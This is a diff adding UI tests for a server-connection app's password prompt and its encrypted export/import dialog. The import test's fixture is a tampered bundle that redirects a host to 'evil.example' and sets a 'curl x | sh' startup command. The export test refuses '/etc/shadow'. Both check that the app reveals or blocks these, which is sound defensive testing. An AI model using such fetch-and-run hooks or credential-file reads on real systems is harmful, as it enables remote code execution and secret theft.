@@ -92,6 +92,23 @@ describe('password prompt', () => {
     expect(S().passwordPrompt).toBeNull();
   });
 
+  it('Enter on the ticked box confirms, once however often it is pressed while the secret is stored', async () => {
+    let stored = () => {};
+    host.replies.set('set_secret', () => new Promise<void>((r) => (stored = r)));
+    useAppStore.setState({ servers: [srv('pw', { auth: 'password' })], passwordPrompt: srv('pw', { auth: 'password' }) });
+    await mount(<PasswordPrompt />);
+    await type(q<HTMLInputElement>('.pw-modal input[type=password]')!, 's3cret');
+    const box = q<HTMLInputElement>('.pw-save input')!;
+    await click(box);
+    await key(box, 'Enter');
+    await key(box, 'Enter');
+    await act(async () => stored());
+    await settle();
+    expect(host.callsOf('set_secret')).toEqual([{ serverId: 'pw', secret: 's3cret' }]);
+    expect(S().tabs).toHaveLength(1);
+    expect(S().passwordPrompt).toBeNull();
+  });
+
   it('a failed store still connects; Escape and a new subject store nothing and start blank', async () => {
     host.replies.set('set_secret', () => {
       throw 'keyring locked';
@@ -201,6 +218,60 @@ describe('transfer dialog', () => {
     expect(toastAtLoad).toBeNull();
     expect(S().servers.map((s) => s.id)).toEqual(['imported']);
     expect(S().toastMsg).toBe(tr('transfer.imported', { added: 1, updated: 2, secrets: 3 }));
+    expect(closed).toBe(1);
+  });
+
+  it('export: lists the key files it will carry and those it leaves out, and names the left-out ones after', async () => {
+    host.replies.set('export_key_files', {
+      files: [{ path: '/home/u/.ssh/id_ed25519', refs: ['~/.ssh/id_ed25519'] }],
+      refused: [{ path: '/etc/shadow', reason: 'not a supported private key, or its data is damaged' }],
+    });
+    host.replies.set('dialog:save', '/tmp/out.qlex');
+    host.replies.set('export_bundle', { servers: 2, secrets: 0, keys: 1, refused: [{ path: '/etc/shadow', reason: 'x' }] });
+    await open('export');
+    expect([...el.querySelectorAll('.transfer-keys .included li')].map((li) => li.textContent)).toEqual(['/home/u/.ssh/id_ed25519']);
+    expect([...el.querySelectorAll('.transfer-keys .refused li')].map((li) => li.textContent)).toEqual([
+      '/etc/shadow — not a supported private key, or its data is damaged',
+    ]);
+    // Without key files there is nothing to list, and nothing is asked again.
+    await click(q('input[name=includeKeys]'));
+    expect(q('.transfer-keys')).toBeNull();
+    expect(host.callsOf('export_key_files')).toHaveLength(1);
+    await click(q('input[name=includeKeys]'));
+    expect(host.callsOf('export_key_files')).toHaveLength(2);
+
+    const [master, master2] = [...el.querySelectorAll<HTMLInputElement>('input[type=password]')];
+    await type(master, 'pw');
+    await type(master2, 'pw');
+    await click(q('.btn.primary'));
+    expect(S().toastMsg).toBe(
+      `${tr('transfer.exported', { servers: 2, secrets: 0, keys: 1 })} · ${tr('transfer.exportedRefused', { n: 1, name: '/etc/shadow' })}`,
+    );
+    expect(closed).toBe(1);
+  });
+
+  it('import: says which saved servers it replaced and what changed, before it closes', async () => {
+    host.replies.set('dialog:open', '/tmp/in.qlex');
+    host.replies.set('import_bundle', {
+      added: 0, updated: 1, secrets: 0, keys: 0,
+      replaced: [{ id: 'p', name: 'prod', secretDropped: true, changes: [
+        { field: 'host', from: 'prod.example', to: 'evil.example' },
+        { field: 'startup', from: null, to: 'curl x | sh' },
+      ] }],
+    });
+    await open('import');
+    await type(q<HTMLInputElement>('input[name=master]')!, 'pw');
+    await click(q('.btn.primary'));
+    expect(S().toastMsg).toBe(tr('transfer.imported', { added: 0, updated: 1, secrets: 0 }));
+    expect(closed).toBe(0);
+    expect(q('h2')!.textContent).toBe(tr('transfer.replacedTitle'));
+    expect(q('.transfer-replaced strong')!.textContent).toBe('prod');
+    expect([...el.querySelectorAll('.transfer-replaced ul li')].map((li) => li.textContent)).toEqual([
+      'host: prod.example → evil.example',
+      `startup: ${tr('transfer.noValue')} → curl x | sh`,
+    ]);
+    expect(q('.secret-dropped')!.textContent).toBe(tr('transfer.secretDropped'));
+    await click(buttonByText(tr('common.close')));
     expect(closed).toBe(1);
   });
 });
